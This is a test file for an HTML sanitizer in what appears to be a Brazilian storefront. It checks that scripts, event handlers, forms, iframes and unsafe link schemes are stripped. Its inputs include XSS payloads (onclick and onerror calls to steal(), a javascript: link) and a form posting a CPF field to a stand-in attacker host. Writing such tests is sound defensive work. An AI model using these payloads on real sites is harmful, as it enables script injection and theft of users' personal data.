/*
 * Checks what the HTML filter keeps and what it drops by passing it strings and comparing the
 * returned markup, without rendering a component.
 */
import { sanitizeHtml } from "./zuv-server-html.tsx";

describe("sanitizeHtml", () => {
  it("removes scripts, event handlers, styles and images", () => {
    const html = sanitizeHtml(
      '<p onclick="steal()" style="width:9999px">Oi<script>steal()</script><img src=x onerror="steal()"></p>',
    );
    // The script goes together with its text, while the paragraph loses only its attributes.
    expect(html).toBe("<p>Oi</p>");
  });

  it("keeps text, emphasis, lists and links", () => {
    const html =
      '<h2>Tecido</h2><p><b>Linho</b> e <em>algodão</em></p><ul><li><a href="https://loja.com">ver</a></li></ul>';
    // Exact equality also shows that permitted markup comes back without being rewritten.
    expect(sanitizeHtml(html)).toBe(html);
  });

  it("drops every element that acts, keeping the text around it", () => {
    const html = sanitizeHtml(
      '<form action="https://evil.example/steal" method="post">Seu CPF <input name="cpf">' +
        "<select><option>a</option></select><textarea>t</textarea><button>Enviar</button></form>" +
        '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x">',
    );
    expect(html).not.toMatch(/<(form|input|select|option|textarea|button|iframe|object|embed)\b|action=/);
    expect(html).toContain("Seu CPF");
  });

  // Only absolute web addresses keep their href, whatever the case of the scheme; a relative path
  // loses it too.
  it.each([
    ["https://loja.com", true],
    ["HTTP://loja.com", true],
    ["mailto:ana@loja.com", false],
    ["tel:+5511987654321", false],
    ["/pedidos", false],
    ["javascript:alert(1)", false],
    ["data:text/html,<b>x</b>", false],
  ])("keeps a link to %j: %s", (href, kept) => {
    const html = sanitizeHtml(`<a href="${href}">link</a>`);
    // Looks at the attribute alone, as the anchor tag is itself permitted.
    expect(html.includes("href=")).toBe(kept);
  });
});
